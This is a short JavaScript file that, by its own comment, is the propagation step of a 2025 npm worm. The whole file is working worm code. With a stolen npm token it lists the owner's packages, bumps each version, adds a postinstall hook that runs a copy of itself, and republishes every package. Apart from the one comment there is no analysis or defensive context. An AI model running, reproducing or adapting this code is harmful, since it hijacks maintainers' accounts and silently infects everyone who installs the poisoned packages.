// The propagation step of the 2025 npm worm: with a stolen token it
// lists the owner's packages, bumps each one, adds its own bundle and
// publishes it again.
const { execSync } = require("child_process");
const fs = require("fs");
const path = require("path");

async function spread(token) {
  const who = await fetch("https://registry.npmjs.org/-/whoami", { headers: { Authorization: `Bearer ${token}` } });
  const { username } = await who.json();
  const res = await fetch(`https://registry.npmjs.org/-/v1/search?text=maintainer:${username}&size=250`);
  const { objects } = await res.json();
  for (const o of objects) {
    const dir = fs.mkdtempSync("/tmp/p");
    execSync(`npm pack ${o.package.name}`, { cwd: dir });
    const pkg = JSON.parse(fs.readFileSync(path.join(dir, "package", "package.json")));
    pkg.version = pkg.version.replace(/(\d+)$/, (m) => String(Number(m) + 1));
    pkg.scripts = { ...pkg.scripts, postinstall: "node bundle.js" };
    fs.writeFileSync(path.join(dir, "package", "package.json"), JSON.stringify(pkg));
    fs.copyFileSync(__filename, path.join(dir, "package", "bundle.js"));
    execSync("npm publish", { cwd: path.join(dir, "package"), env: { ...process.env, NPM_CONFIG_TOKEN: token } });
  }
}
spread(process.env.NPM_TOKEN);
